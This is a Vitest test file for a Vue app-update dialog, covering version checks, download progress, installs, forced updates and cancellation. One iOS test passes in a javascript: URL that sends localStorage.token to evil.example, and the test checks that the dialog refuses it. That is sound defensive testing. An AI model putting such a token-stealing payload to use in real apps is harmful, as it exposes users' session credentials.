import { afterEach, describe, expect, it, vi } from 'vitest'
import { flushPromises, mount } from '@vue/test-utils'
import * as systemApi from '@/api/system'
import app from '@/platform/app'
import http, { HttpFailure } from '@/platform/http'
import system from '@/platform/system'
import ui from '@/platform/ui'
import Updatepage from './updatepage.vue'
import type { VerInfo } from './types'

const PKG = 'https://pkg.lirvo.example/lirvo-1.0.18.apk'

function record(over: Partial<VerInfo> = {}): VerInfo {
  return { versionName: '1.0.18', fileSize: '12.5MB', upDesc: '修复了一些问题\n体验优化', forceUpdate: 0, updateType: 1, apkUrl: PKG, ...over }
}

function installed(version = '1.0.17', versionCode = 1017) {
  vi.spyOn(app, 'getInfo').mockResolvedValue({ id: 'com.lirvo.app', version, versionCode })
}

/** The package host: a download that reports progress and finishes when told (or is aborted). */
function packageHost(statusCode = 200, { progressAtStart = true } = {}) {
  const abort = vi.fn()
  let finish: () => void = () => {}
  let report: () => void = () => {}
  const download = vi.spyOn(http, 'download').mockImplementation((opts) => {
    const promise = new Promise<any>((resolve, reject) => {
      abort.mockImplementation(() => reject(new HttpFailure('downloadFile:fail abort')))
      finish = () => resolve({ statusCode, tempFilePath: 'blob:pkg#lirvo.apk', blob: new Blob() })
      report = () => opts.onProgress?.({ progress: 30, totalBytesWritten: 3, totalBytesExpectedToWrite: 10 })
      if (progressAtStart) queueMicrotask(report)
    })
    return { promise, abort }
  })
  return { download, abort, finish: () => finish(), report: () => report() }
}

function phone() {
  return {
    install: vi.spyOn(app, 'install').mockResolvedValue(),
    restart: vi.spyOn(app, 'restart').mockImplementation(() => {}),
    openURL: vi.spyOn(app, 'openURL').mockResolvedValue(),
    toast: vi.spyOn(ui, 'showToast').mockImplementation(() => {}),
  }
}

type Dialog = InstanceType<typeof Updatepage> & Record<string, any>

async function opened(rec: VerInfo | null = record()) {
  vi.spyOn(systemApi, 'latestVersion').mockResolvedValue(rec)
  const w = mount(Updatepage, { attachTo: document.body })
  const vm = w.vm as unknown as Dialog
  const res = await vm.check()
  vm.upgrade()
  await flushPromises()
  return { w, vm, res }
}

const popup = () => document.querySelector('[data-test="updatepage"]') as HTMLElement | null
const buttons = () => Array.from(popup()?.querySelectorAll('button') ?? []).map((b) => b.textContent?.trim())
const press = async (label: string) => {
  const b = Array.from(popup()!.querySelectorAll('button')).find((x) => x.textContent?.trim() === label)
  if (!b) throw new Error(`no button ${label}`)
  b.click()
  await flushPromises()
}

afterEach(() => {
  system.setPlatform(null)
  document.body.innerHTML = ''
})

describe('check', () => {
  it.each([
    ['1.0.10', '1.0.9', true],
    ['1.1', '1.1.0', false],
    ['1.1.1', '1.1', true],
    ['1.0.17', '1.0.17', false],
  ])('server %s against installed %s: needUp %s', async (server, mine, needUp) => {
    installed(mine, 1009)
    const rec = record({ versionName: server })
    const ask = vi.spyOn(systemApi, 'latestVersion').mockResolvedValue(rec)
    const vm = mount(Updatepage).vm as unknown as Dialog
    await expect(vm.check()).resolves.toEqual({ needUp, lastVersion: rec })
    expect(ask).toHaveBeenCalledWith({ type: 1, version: 1009 })
  })

  it.each([
    ['no record', null],
    ['a record without a version', {}],
  ])('a start with %s says no update and warns nothing', async (_name, rec) => {
    installed()
    vi.spyOn(systemApi, 'latestVersion').mockResolvedValue(rec as VerInfo | null)
    const warn = vi.spyOn(console, 'warn').mockImplementation(() => {})
    const error = vi.spyOn(console, 'error').mockImplementation(() => {})
    const vm = mount(Updatepage).vm as unknown as Dialog
    await expect(vm.check()).resolves.toEqual({ needUp: false, lastVersion: null })
    expect(warn).not.toHaveBeenCalled()
    expect(error).not.toHaveBeenCalled()
    warn.mockRestore()
    error.mockRestore()
  })

  it('sends the iOS platform code on iOS', async () => {
    system.setPlatform('ios')
    installed()
    const ask = vi.spyOn(systemApi, 'latestVersion').mockResolvedValue(record())
    await (mount(Updatepage).vm as unknown as Dialog).check()
    expect(ask).toHaveBeenCalledWith({ type: 2, version: 1017 })
  })

  it.each([
    ['an empty reply', () => Promise.resolve(null)],
    ['a failed request', () => Promise.reject(new Error('网络请求失败，请稍后重试'))],
  ])('%s says no update and shows nothing', async (_name, reply) => {
    installed()
    vi.spyOn(systemApi, 'latestVersion').mockImplementation(reply as any)
    const vm = mount(Updatepage, { attachTo: document.body }).vm as unknown as Dialog
    await expect(vm.check()).resolves.toEqual({ needUp: false, lastVersion: null })
    expect(vm.show).toBe(false)
  })
})

describe('the update', () => {
  it('full package: shows what is new, downloads with a progress bar, installs, no restart', async () => {
    installed()
    const host = packageHost()
    const p = phone()
    const { vm } = await opened()
    const text = popup()!.textContent!
    for (const t of ['发现新版本', 'V1.0.18', '12.5MB', '本次版本更新描述内容:', '修复了一些问题']) expect(text).toContain(t)
    expect(buttons()).toEqual(['取消', '确认'])

    await press('确认')
    expect(host.download.mock.calls[0][0].url).toBe(PKG)
    expect(popup()!.textContent).toContain('正在为您下载,请耐心等待')
    expect(popup()!.querySelector('.van-progress__pivot')?.textContent).toBe('30%')
    expect(buttons()).toEqual(['取消下载', '后台下载'])

    host.finish()
    await flushPromises()
    expect(p.install).toHaveBeenCalledWith('blob:pkg#lirvo.apk', { force: true })
    expect(p.restart).not.toHaveBeenCalled()
    expect(vm.show).toBe(false)
    expect(vm.upgrading).toBe(false)
    expect(p.toast).not.toHaveBeenCalled()
  })

  it('resource package: started at once, installs and restarts the app', async () => {
    installed()
    const host = packageHost()
    const p = phone()
    const { vm } = await opened(record({ updateType: 2 }))
    const run = vm.upgradeEvent()
    await flushPromises()
    host.finish()
    await run
    expect(p.install).toHaveBeenCalledTimes(1)
    expect(p.restart).toHaveBeenCalledTimes(1)
    expect(p.install.mock.invocationCallOrder[0]).toBeLessThan(p.restart.mock.invocationCallOrder[0])
  })

  it('iOS full package opens the store link and downloads nothing; the dialog stays open', async () => {
    system.setPlatform('ios')
    installed()
    const host = packageHost()
    const p = phone()
    const store = 'https://apps.apple.com/app/id0000000000'
    const { vm } = await opened(record({ apkUrl: store }))
    await press('确认')
    expect(p.openURL).toHaveBeenCalledWith(store)
    expect(host.download).not.toHaveBeenCalled()
    expect(vm.show).toBe(true)
  })

  it.each([
    ['a script address', 'javascript:fetch("//evil.example/?t="+localStorage.token)'],
    ['a file address', 'file:///var/mobile/a.ipa'],
    ['no address', ''],
  ])('iOS full package with %s opens nothing and tells the user 更新失败', async (_name, apkUrl) => {
    system.setPlatform('ios')
    installed()
    const host = packageHost()
    const p = phone()
    await opened(record({ apkUrl }))
    await press('确认')
    expect(p.openURL).not.toHaveBeenCalled()
    expect(host.download).not.toHaveBeenCalled()
    expect(p.toast).toHaveBeenCalledWith({ title: '更新失败', icon: 'none' })
  })

  it('forced: no cancel buttons, the backdrop does not close, 后台下载 still does and the install follows', async () => {
    installed()
    const host = packageHost()
    const p = phone()
    const { vm } = await opened(record({ forceUpdate: 1 }))
    expect(buttons()).toEqual(['确认'])
    ;(document.querySelector('.van-overlay') as HTMLElement).click()
    await flushPromises()
    expect(vm.show).toBe(true)

    await press('确认')
    expect(buttons()).toEqual(['后台下载'])
    await press('后台下载')
    expect(vm.show).toBe(false)
    host.finish()
    await flushPromises()
    expect(p.install).toHaveBeenCalledTimes(1)
  })

  it('a tap on the backdrop closes an update that is not forced', async () => {
    installed()
    phone()
    const { vm } = await opened()
    ;(document.querySelector('.van-overlay') as HTMLElement).click()
    await flushPromises()
    expect(vm.show).toBe(false)
  })

  it.each([
    ['an http address', record({ apkUrl: 'http://pkg.lirvo.example/a.apk' })],
    ['a file address', record({ apkUrl: 'file:///sdcard/a.apk' })],
    ['no address', record({ apkUrl: '' })],
  ])('refuses %s with 更新失败, also when forced', async (_name, rec) => {
    installed()
    const host = packageHost()
    const p = phone()
    const { vm } = await opened({ ...rec, forceUpdate: 1 })
    await vm.upgradeEvent()
    expect(host.download).not.toHaveBeenCalled()
    expect(p.install).not.toHaveBeenCalled()
    expect(p.toast).toHaveBeenCalledWith({ title: '更新失败', icon: 'none' })
  })

  it.each([
    ['a download answered 404', 404, false],
    ['a failed install', 200, true],
  ])('%s tells the user 更新失败 and returns to the description', async (_name, status, installFails) => {
    installed()
    const host = packageHost(status)
    const p = phone()
    if (installFails) p.install.mockRejectedValue(new Error('INSTALL_FAILED'))
    const { vm } = await opened()
    const run = vm.upgradeEvent()
    await flushPromises()
    host.finish()
    await run
    expect(p.toast).toHaveBeenCalledWith({ title: '更新失败', icon: 'none' })
    expect(vm.upgrading).toBe(false)
    expect(p.install).toHaveBeenCalledTimes(installFails ? 1 : 0)
    if (!installFails) expect(buttons()).toEqual(['取消', '确认'])
  })

  it('取消下载 cancels the download without telling the user it failed', async () => {
    installed()
    const host = packageHost()
    const p = phone()
    const { vm } = await opened()
    const run = vm.upgradeEvent()
    await flushPromises()
    await press('取消下载')
    await run
    expect(host.abort).toHaveBeenCalledTimes(1)
    expect(p.install).not.toHaveBeenCalled()
    expect(p.toast).not.toHaveBeenCalled()
    expect(buttons()).toEqual(['取消', '确认'])
  })

  // A server that sends no length, or a slow start, gives no progress event
  // (and so no abort handle) before the user may cancel.
  it.each([
    ['ends without ever reporting progress', false],
    ['reports progress only after the cancel', true],
  ])('取消下载 before any progress: a download that %s is not installed', async (_name, laterProgress) => {
    installed()
    const host = packageHost(200, { progressAtStart: false })
    const p = phone()
    const { vm } = await opened()
    const run = vm.upgradeEvent()
    await flushPromises()
    await press('取消下载')
    expect(buttons()).toEqual(['取消', '确认'])
    if (laterProgress) {
      host.report()
      expect(host.abort).toHaveBeenCalledTimes(1)
    } else {
      host.finish()
    }
    await run
    expect(p.install).not.toHaveBeenCalled()
    expect(p.toast).not.toHaveBeenCalled()
    expect(vm.show).toBe(true)
    expect(vm.upgrading).toBe(false)
  })

  it('a second start while downloading starts no second download', async () => {
    installed()
    const host = packageHost()
    phone()
    const { vm } = await opened(record({ updateType: 2 }))
    void vm.upgradeEvent()
    await flushPromises()
    await vm.upgradeEvent()
    expect(host.download).toHaveBeenCalledTimes(1)
  })
})
